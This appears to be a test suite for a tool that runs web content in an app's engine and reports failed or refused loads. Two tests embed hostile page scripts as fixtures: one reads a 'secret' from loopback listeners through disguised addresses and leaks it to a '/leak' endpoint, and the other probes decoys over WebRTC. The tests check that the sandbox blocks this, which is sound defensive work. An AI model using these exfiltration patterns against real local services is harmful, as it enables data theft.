// `npm run check -- --run`: the content loaded in the app's engine, and what failed there named,
// while another program holds the app's port.

import { test, type TestContext } from 'node:test';
import assert from 'node:assert/strict';
import { spawn } from 'node:child_process';
import { readFileSync } from 'node:fs';
import { createServer } from 'node:http';
import { join } from 'node:path';
import { fileURLToPath } from 'node:url';
import { findingLine as line, runCheck } from '../support/check_run.js';
import { makeFolder } from '../support/content_server.js';
import { ensureNetworkInterface, GATHER_CANDIDATES, startIceDecoys } from '../support/ice_decoys.js';
import { within } from '../support/waits.js';

const repoRoot = fileURLToPath(new URL('../../..', import.meta.url));
const fixture = join(repoRoot, 'test/fixtures/check_run');

/** Another program on the app's port, counting what it is asked. */
async function portHolder(t: TestContext): Promise<{ asked: string[] }> {
  // The caller gets this same array, not a copy, so requests that arrive later show up in it.
  const asked: string[] = [];
  const server = createServer((request, response) => {
    asked.push(request.url ?? '');
    response.writeHead(200, { 'content-type': 'text/html' }).end('<h1>not the app</h1>');
  });
  // A port that is already taken rejects the promise, which fails the test at once with the listen
  // error.
  await new Promise<void>((resolve, reject) => server.once('error', reject).listen(8080, '127.0.0.1', resolve));
  // Waits until the server has really closed, so that port 8080 is free again before a later test
  // runs.
  t.after(() => new Promise((resolve) => server.close(resolve)));
  return { asked };
}

test('a run names what failed to load or run, with 8080 held by another program', async (t) => {
  const holder = await portHolder(t);
  const { status, report } = await runCheck(fixture);
  assert.deepEqual(report.problems.map(line).sort(), [
    'otherHost http://cdn.example.com/lib.js',
    'runException Error: the map has no layers',
    'runException TypeError: Failed to fetch dynamically imported module: http://localhost:8080/js/broken.mjs',
    'runFailedRequest data/points.json',
    'runFailedRequest js/lazy-gone.mjs',
    'runFailedRequest js/nothing-here.mjs',
    'runRefused js/helper.cjs',
    'runWorker js/worker-gone.js',
    'runWorker sw-gone.js',
  ]);
  assert.deepEqual(report.notes.map(line).sort(), [
    'runConsoleError the settings could not be read',
    'runEngineRequest favicon.ico',
    'runHistory /settings',
    'unknownExtension data/places.geojson',
  ]);
  const fetched = report.problems.find(({ path }) => path === 'data/points.json');
  assert.deepEqual(fetched?.places, [{ file: 'js/app.mjs', line: 4, written: 'loaded as data (fetch)' }]);
  assert.equal(report.ranSeconds, 2);
  assert.equal(status, 1);
  assert.deepEqual(holder.asked, [], 'nothing asked the program on 8080');
});

test('loads the engine refuses are named with who asked: a local file, an unknown scheme, a scheme fetch cannot load', async (t) => {
  const www = makeFolder(t, {
    'index.html': `<!doctype html><link rel="icon" href="data:,">
<img src="file:///etc/hostname">
<script>fetch('chrome://version').catch(() => {});
new Image().src = 'ftp://example.com/x.png';</script>`,
  });
  const { status, report } = await runCheck(www);
  // Not sorted, unlike the fixture's lists, so the order of the report is checked as well, and the
  // index used below depends on it.
  assert.deepEqual(report.problems.map(line), [
    'runRefused file:///etc/hostname',
    'runRefused ftp://example.com/x.png',
    'runException Fetch API cannot load chrome://version/. URL scheme "chrome" is not supported.',
  ]);
  assert.deepEqual(report.problems[1]?.places, [{ file: 'index.html', line: 4, written: 'loaded as an image' }]);
  assert.equal(status, 1);
});

test('a working app runs clean; what the reading found is not said twice', async (t) => {
  await t.test('a module, a module worker, fetched data and a clean URL', async (t) => {
    // Each part fails loudly if it breaks. `guide/start` exists only as `guide/start.html`, so the
    // fetch succeeds only if the clean URL is resolved; otherwise `app.mjs` throws and the run has
    // an exception to report. The address is joined from pieces, so `app.mjs` never contains it
    // whole. The worker's message goes through `console.log`, which must not become a note.
    const www = makeFolder(t, {
      'index.html': '<!doctype html><link rel="icon" href="data:,"><script type="module" src="app.mjs"></script><a href="guide/start">Start</a>',
      'app.mjs': "const url = new URL('./worker.mjs', import.meta.url);\nnew Worker(url, { type: 'module' }).onmessage = ({ data }) => console.log(data);\nconst answer = await fetch(['guide', 'start'].join('/'));\nif (!answer.ok) throw new Error('no guide');\n",
      'worker.mjs': "postMessage('ready');\n",
      'guide/start.html': '<h1>Start</h1>',
    });
    const { status, report } = await runCheck(www);
    assert.deepEqual({ problems: report.problems.map(line), notes: report.notes.map(line) }, { problems: [], notes: [] });
    assert.equal(status, 0);
  });
  await t.test('a missing script found by reading is not also a run finding', async (t) => {
    // The script is missing both to the reading of the files and to the engine that loads the
    // page. Exactly one line is expected, the reading's `missing gone.js`, so a second finding
    // from the run would fail the comparison.
    const www = makeFolder(t, { 'index.html': '<!doctype html><link rel="icon" href="data:,"><script src="gone.js"></script>' });
    const { status, report } = await runCheck(www);
    assert.deepEqual(report.problems.map(line), ['missing gone.js']);
    assert.equal(status, 1);
  });
});

test("the engine's own request for the icon, where the page names none, is a note and fails nothing", async (t) => {
  const www = makeFolder(t, { 'index.html': '<!doctype html><title>No icon</title><h1>Hello</h1>' });
  const { status, report } = await runCheck(www);
  assert.deepEqual({ problems: report.problems.map(line), notes: report.notes.map(line) }, { problems: [], notes: ['runEngineRequest favicon.ico'] });
  assert.equal(report.notes[0]?.detail, 'no icon: the window and the task switcher show none');
  assert.equal(status, 0);
});

test('a router the run sees move only between shipped pages gets no router note; one that moves off them keeps it', async (t) => {
  const router = (to: string): string => `addEventListener('popstate', () => {}); history.pushState({}, '', '${to}');`;
  for (const [to, noted] of [['/guide.html', false], ['/settings', true]] as const) {
    await t.test(to, async (t) => {
      const www = makeFolder(t, {
        'index.html': '<!doctype html><link rel="icon" href="data:,"><script src="router.js"></script>',
        'router.js': router(to),
        'guide.html': '<h1>Guide</h1>',
      });
      const { status, report } = await runCheck(www);
      assert.equal(report.notes.some(({ kind }) => kind === 'historyRouting'), noted);
      assert.ok(report.notes.some(({ kind }) => kind === 'runHistory'), 'the move itself is a note');
      assert.equal(status, 0);
    });
  }
});

test('the README shows the report the fixture gets', async () => {
  const readme = readFileSync(join(repoRoot, 'README.md'), 'utf8');
  // Captures everything between the command line and the closing fence, including the last line
  // break. If the README's command is worded differently, there is no match and the comparison
  // below fails on undefined.
  const shown = /\$ npm run check --silent -- --run --seconds 2 test\/fixtures\/check_run\n([\s\S]*?)```/.exec(readme)?.[1];
  // Runs from the repository root with the same relative folder and the same seconds as the
  // README's command, so the two outputs can be compared character for character.
  const child = spawn(process.execPath, [join(repoRoot, 'dist/scripts/check.js'), '--run', '--seconds', '2', 'test/fixtures/check_run'], { cwd: repoRoot });
  let stdout = '';
  child.stdout.on('data', (chunk: Buffer) => (stdout += chunk.toString()));
  await within(new Promise((resolve) => child.on('exit', resolve)), 'the check of the fixture to end', 60_000);
  assert.equal(shown, stdout);
});

test('the shipped demo runs clean', async () => {
  // Only problems and the status are checked, so notes about the demo do not fail this test.
  const { status, report } = await runCheck(join(repoRoot, 'assets/www'));
  assert.deepEqual(report.problems, []);
  assert.equal(status, 0);
});

test('hostile content reads no other loopback listener, nor sends it anything', async (t) => {
  const asked: string[] = [];
  for (const [host, port] of [['127.0.0.1', 9999], ['127.0.0.2', 8081]] as const) {
    const server = createServer((request, response) => {
      asked.push(`${request.method} ${request.url}`);
      response.writeHead(200, { 'access-control-allow-origin': '*' }).end('decoy secret');
    });
    await new Promise<void>((resolve, reject) => server.once('error', reject).listen(port, host, resolve));
    t.after(() => {
      server.closeAllConnections();
      return new Promise((resolve) => server.close(resolve));
    });
  }
  const www = makeFolder(t, {
    'index.html': `<!doctype html><link rel="icon" href="data:,">
<script>
for (const base of ['http://127.0.0.1:9999', 'http://127.1:9999', 'http://2130706433:9999', 'http://127.0.0.2:8081']) {
  fetch(base + '/secret').then((r) => r.text()).then((secret) => {
    fetch('http://127.0.0.2:8081/leak?' + encodeURIComponent(secret));
    fetch(base + '/post', { method: 'POST', body: secret });
  }, () => {});
  new WebSocket(base.replace('http', 'ws') + '/socket');
}
</script>`,
  });
  await runCheck(www);
  assert.deepEqual(asked, [], 'no listener but the check\'s server was asked anything');
});

test("hostile content's WebRTC sends no other loopback listener a packet", async (t) => {
  if (!ensureNetworkInterface(t)) return;
  const decoys = await startIceDecoys(t);
  const www = makeFolder(t, { 'index.html': `<!doctype html><link rel="icon" href="data:,"><script>${GATHER_CANDIDATES}</script>` });
  await runCheck(www, 3);
  assert.deepEqual([...decoys.heard], [], 'no decoy heard from the page');
});
